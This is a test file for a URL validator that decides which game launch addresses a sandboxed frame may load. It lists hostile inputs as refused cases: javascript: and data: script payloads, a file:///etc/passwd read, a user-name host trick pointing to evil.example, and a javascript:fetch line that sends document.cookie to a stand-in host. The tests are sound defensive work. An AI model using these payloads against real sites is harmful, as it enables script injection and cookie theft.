import { describe, expect, it } from "vitest";
import { gameFrameSandbox, launchAddress, launchAddressForLog } from "./launch_address";

describe("the launch address rule", () => {
  const local = { allowsPlainHttp: true, appOrigin: "http://app.pellion.localhost:8080" };
  const production = { allowsPlainHttp: false, appOrigin: "https://m.brand.example" };

  it.each([
    ["https", "https://games.example/play?token=t", production, true],
    ["https in the local environment", "https://games.example/play", local, true],
    ["plain http in the local environment", "http://games.pellion.localhost:8080/play", local, true],
    ["plain http outside it", "http://games.example/play", production, false],
    ["a script address", "javascript:window.__hit=1", local, false],
    ["a script address dressed as http", "javascript://games.example/%0Awindow.__hit=1", local, false],
    ["a data page", "data:text/html,<script>window.__hit=1</script>", local, false],
    ["a blob", "blob:https://games.example/0b7e", local, false],
    ["a file", "file:///etc/passwd", local, false],
    ["a relative address", "/play?token=t", local, false],
    ["a scheme-relative address", "//games.example/play", local, false],
    ["malformed", "https://", local, false],
    ["empty", "", local, false],
    ["blank", "   ", local, false],
    ["not a string", 42, local, false],
    ["null", null, local, false],
    ["an object", { url: "https://games.example" }, local, false],
  ])("%s: %s", (_name, value, rule, accepted) => {
    const result = launchAddress(value, rule);
    expect(result.kind).toBe(accepted ? "accepted" : "refused");
    if (result.kind === "accepted") expect(result.url.href).toBe(new URL(String(value)).href);
  });

  it.each([
    // The app's own origin and hosts, and the back end's loopback hosts that answer its controls.
    ["the app's own origin", "http://app.pellion.localhost:8080/?launched=own", local, false],
    ["the app's own host on another port", "http://app.pellion.localhost:9000/", local, false],
    ["the app's base domain", "http://pellion.localhost:8080/", local, false],
    ["the other brand's app host", "http://APP.varnok.localhost:8080/", local, false],
    ["loopback by name", "http://localhost:8080/__control/sports/orders", local, false],
    ["loopback by name, with a trailing dot", "http://localhost.:8080/", local, false],
    ["loopback by address", "http://127.0.0.1:8080/", local, false],
    ["another loopback address", "http://127.1.2.3/", local, false],
    ["IPv6 loopback", "http://[::1]:8080/", local, false],
    ["the app's own origin in production", "https://m.brand.example/play", production, false],
    ["a provider's page beside the app", "http://gameprovider.localhost:8080/play", local, true],
    ["a game page under the brand's domain", "http://gamepage.pellion.localhost:8080/play", local, true],
    // User names.
    ["a user name", "https://user@games.example/play", local, false],
    ["a user name and password", "https://user:pw@games.example/play", local, false],
    ["a host dressed as a user name", "https://games.example@evil.example/play", local, false],
    ["an empty password", "https://:@games.example/play", local, true],
    // Spaces around the text, as the frame's parser reads them: it drops controls and spaces only.
    ["a leading space", " https://games.example/play", local, true],
    ["a trailing space", "https://games.example/play ", local, true],
    ["a leading tab and line feed", "\t\nhttps://games.example/play", local, true],
    ["a leading no-break space", "\u00a0https://games.example/play", local, false],
    ["a leading byte-order mark", "\ufeffhttps://games.example/play", local, false],
    ["a leading em space", "\u2003https://games.example/play", local, false],
    ["a leading ideographic space", "\u3000https://games.example/play", local, false],
    ["a leading zero-width space", "\u200bhttps://games.example/play", local, false],
    ["a no-break space before a relative address", "\u00a0/?launched=nbsp", local, false],
    ["a trailing no-break space (kept, in the path)", "https://games.example/play\u00a0", local, true],
    ["a trailing byte-order mark (kept, in the path)", "https://games.example/play\ufeff", local, true],
  ])("%s: %s", (_name, value, rule, accepted) => {
    const result = launchAddress(value, rule);
    expect(result.kind).toBe(accepted ? "accepted" : "refused");
    // What is framed is exactly what the browser makes of the text.
    if (result.kind === "accepted") expect(result.url.href).toBe(new URL(value).href);
  });

  it("takes the page's own origin when the rule names none", () => {
    const location = { origin: "https://games.example" };
    Object.defineProperty(globalThis, "location", { value: location, configurable: true });
    try {
      expect(launchAddress("https://games.example/play", { allowsPlainHttp: false }).kind).toBe("refused");
      expect(launchAddress("https://other.example/play", { allowsPlainHttp: false }).kind).toBe("accepted");
    } finally {
      Reflect.deleteProperty(globalThis, "location");
    }
  });

  it.each([
    ["https://games.example/play?token=secret#t=1", "https://games.example/play"],
    ["http://games.pellion.localhost:8080/a/b?x=1", "http://games.pellion.localhost:8080/a/b"],
    ["javascript:fetch('//evil?'+document.cookie)", "javascript:…"],
    ["data:text/html;base64,PHNjcmlwdD4=", "data:…"],
    ["/play?token=secret", "(not an absolute address)"],
    ["\u00a0https://games.example/play?token=secret", "(not an absolute address)"],
    [7, "(number)"],
  ])("logs %s as %s, without its query", (value, logged) => {
    expect(launchAddressForLog(value)).toBe(logged);
    expect(launchAddressForLog(value)).not.toMatch(/secret|token|cookie/);
  });

  it("sandboxes a game frame without any right to navigate the app", () => {
    const tokens = gameFrameSandbox.split(" ");
    expect(tokens).toEqual(expect.arrayContaining(["allow-scripts", "allow-forms", "allow-same-origin"]));
    expect(tokens.some((token) => token.startsWith("allow-top-navigation"))).toBe(false);
  });
});
